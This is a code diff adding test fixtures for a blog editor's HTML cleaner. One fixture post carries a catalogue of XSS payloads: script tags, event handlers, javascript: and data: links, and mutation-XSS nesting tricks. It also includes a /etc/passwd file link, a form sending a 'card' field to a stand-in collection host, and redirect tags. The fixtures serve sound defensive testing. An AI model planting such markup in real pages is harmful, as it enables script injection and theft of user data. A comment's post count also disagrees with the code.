@@ -91,3 +91,46 @@ export const NEWSLETTER_ITEMS = [
   { id: 'letter-1', title: 'Brightwater monthly: December', source: 'Brightwater', hoursAgo: 48, important: true },
   { id: 'letter-2', title: 'Client letter: year in review', source: 'Brightwater', hoursAgo: 200, important: false },
 ];
+
+// One post whose body carries the markup an article cleaner must defuse; none of it may come alive in the editor.
+export const VECTOR_POST_BODY = [
+  '<p>Security notes from the studio.</p>',
+  '<script>window.__vectorRan = "script"</script>',
+  '<p onclick="window.__vectorRan = \'click\'" OnMouseOver="window.__vectorRan = \'hover\'">Event attributes</p>',
+  '<a href="javascript:window.__vectorRan = \'link\'">Script link</a> <a href=" JavaScript:window.__vectorRan = 1">Spaced link</a>',
+  '<a href="data:text/html,<script>window.__vectorRan = 2</script>">Data link</a> <a href="file:///etc/passwd">File link</a>',
+  '<img src="x" onerror="window.__vectorRan = \'img\'" alt="broken">',
+  '<svg onload="window.__vectorRan = \'svg\'"><circle r="4"></circle></svg><math><mi>x</mi></math>',
+  '<iframe srcdoc="<script>parent.__vectorRan = 3</script>"></iframe>',
+  '<form action="https://collect.example/"><input name="card"><button formaction="javascript:window.__vectorRan = 4">Send</button></form>',
+  '<template><template><img src="x" onerror="window.__vectorRan = 5"></template></template>',
+  '<noscript><xmp></noscript><img src="x" onerror="window.__vectorRan = \'noscript\'"></xmp></noscript>',
+  '<noembed><xmp></noembed><img src="x" onerror="window.__vectorRan = \'noembed\'"></xmp></noembed>',
+  '<noframes><xmp></noframes><img src="x" onerror="window.__vectorRan = \'noframes\'"></xmp></noframes>',
+  '<xmp><img src="x" onerror="window.__vectorRan = \'xmp\'"></xmp>',
+  '<!-- a comment --><p style="text-align:center !important; color: red">Unaligned</p>',
+  '<object data="https://cdn.example/clip.swf"><embed src="https://cdn.example/clip.swf"></object>',
+  '<link rel="stylesheet" href="https://cdn.example/x.css"><meta http-equiv="refresh" content="0;url=https://elsewhere.example"><base href="https://elsewhere.example/">',
+].join('');
+
+// A post with what a website shows but the editor cannot: a video frame and inline colours.
+export const EMBED_POST_BODY =
+  '<p style="color: #1f6f8b; text-align: center">Our studio film, in two minutes.</p><iframe width="560" height="315" src="https://video.example/embed/brightwater-film" title="Studio film" allowfullscreen></iframe><p><span style="background-color: #fff3c4">Filmed on location.</span></p>';
+
+const LIBRARY_TOPICS = ['Colour study', 'Client notes', 'Studio diary', 'Type specimen', 'Print run', 'Workshop recap', 'Brand audit', 'Sketchbook'];
+
+// Brightwater's own library: 61 posts in all, three pages of thirty.
+export const BRIGHTWATER_ARTICLES = [
+  { id: 5105, title: 'Security notes from the studio', categoryId: 12, status: 'publish', author: 'Giulia Ferri', daysAgo: 1, cover: false, description: VECTOR_POST_BODY },
+  { id: 5106, title: 'Our studio film', categoryId: 12, status: 'publish', author: 'Tomás Whitaker', daysAgo: 3, cover: true, description: EMBED_POST_BODY },
+  ...Array.from({ length: 55 }, (_, index) => ({
+    id: 5201 + index,
+    title: `${LIBRARY_TOPICS[index % LIBRARY_TOPICS.length]} no. ${index + 1}`,
+    categoryId: 11 + (index % 3),
+    status: index % 9 === 4 ? 'draft' : 'publish',
+    author: index % 4 === 0 ? 'Giulia Ferri' : 'Tomás Whitaker',
+    daysAgo: 20 + index * 2,
+    cover: index % 3 !== 1,
+    description: `<p>Entry ${index + 1} of the studio library.</p>`,
+  })),
+];
